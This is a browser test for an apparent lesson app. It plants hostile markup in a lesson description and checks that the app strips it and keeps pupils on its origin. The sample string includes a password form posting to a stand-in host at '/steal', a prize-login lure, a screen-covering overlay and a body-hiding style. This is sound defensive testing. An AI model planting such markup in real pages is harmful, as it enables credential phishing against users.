// Markup planted in a lesson description by whoever can write the service's texts: a form that
// posts a password elsewhere, a form without action, a full-screen overlay and a style element.
// The pupil taps where the form's button was and stays in the app; the journey harness fails on
// any request, or attempt the page's policy refused, that leaves the app's origin.
import assert from 'node:assert/strict'
import { after, before, describe, it } from 'node:test'
import { baseUrl, launchBrowser, phoneContext } from '../browser.mjs'
import { signInAsGuest } from '../exam.mjs'

const ELSEWHERE = 'https://elsewhere.test'
const planted =
  '<p>跟着唱</p>' +
  `<form action="${ELSEWHERE}/steal" method="post"><input type="password" name="p">` +
  '<button type="submit">登录领奖</button></form>' +
  '<form><button>再来一次</button></form>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">盖住屏幕</div>' +
  '<style>body { display: none }</style>'

describe('service markup planted in a lesson', () => {
  let browser
  before(async () => (browser = await launchBrowser()))
  after(() => browser?.close())

  it('cannot submit, cover the screen or restyle the app', async () => {
    const context = await phoneContext(browser)
    const page = await context.newPage()
    await signInAsGuest(page, baseUrl)
    await page.route(
      (url) => /^\/media\/[^/]+$/.test(url.pathname),
      async (route) => {
        if (route.request().method() !== 'GET') return route.fallback()
        const response = await route.fetch()
        const reply = await response.json()
        reply.data.attributes.content = planted
        return route.fulfill({ response, json: reply })
      },
    )
    await page.locator('.com-content-tile').first().waitFor()
    await page.locator('.com-content-tile').first().tap()
    const description = page.locator('.video-info-text')
    await description.getByText('跟着唱').waitFor()
    const lessonHash = new URL(page.url()).hash

    assert.equal(await description.locator('form, input, button, style, [style]').count(), 0)
    await description.getByText('登录领奖').tap()
    await description.getByText('再来一次').tap()
    // A window in which nothing may happen: a planted link that led anywhere would have by now.
    await page.waitForTimeout(500)
    assert.equal(new URL(page.url()).hash, lessonHash)

    const mark = page.locator('.com-vedio-button.mark')
    const onTop = await mark.evaluate((button) => {
      const box = button.getBoundingClientRect()
      return document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2) === button
    })
    assert.equal(onTop, true, 'the lesson controls stay uncovered')
    assert.notEqual(await page.evaluate(() => getComputedStyle(document.body).display), 'none')

    await context.close()
  })
})
